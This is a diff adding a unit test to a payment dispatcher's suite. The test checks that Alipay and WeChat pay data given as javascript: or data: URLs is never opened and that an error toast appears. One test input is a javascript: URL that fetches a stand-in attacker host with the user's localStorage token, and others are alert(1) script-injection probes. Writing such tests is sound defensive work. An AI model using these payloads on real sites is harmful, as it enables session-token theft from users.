@@ -76,6 +76,18 @@ describe('payment dispatcher: which routine runs for platform × method', () => 
     }
   })
 
+  it.each([
+    { method: 'alipay', payData: 'javascript:fetch("//evil.example/"+localStorage.token)' },
+    { method: 'alipay', payData: ' JavaScript:alert(1)' },
+    { method: 'wechat', payData: { h5_url: 'javascript:alert(1)' } },
+    { method: 'wechat', payData: "<a url='data:text/html,<script>alert(1)</script>'>go</a>" },
+  ])('a $method pay page that is no web address is never opened', async ({ method, payData }) => {
+    const app = await setUp({ name: 'H5', prepay: { code: 1, msg: '', data: { pay_data: payData } } })
+    expect(await pay(app, method)).toBe('stopped')
+    expect(app.opened).toEqual([])
+    expect(app.toasts.at(-1)?.message).toBe('支付地址无效，请稍后重试')
+  })
+
   it.each(['iospay', 'score', 'toString'])('an unknown method (%s) starts nothing', async (method) => {
     const app = await setUp()
     expect(await pay(app, method)).toBe('unsupported')
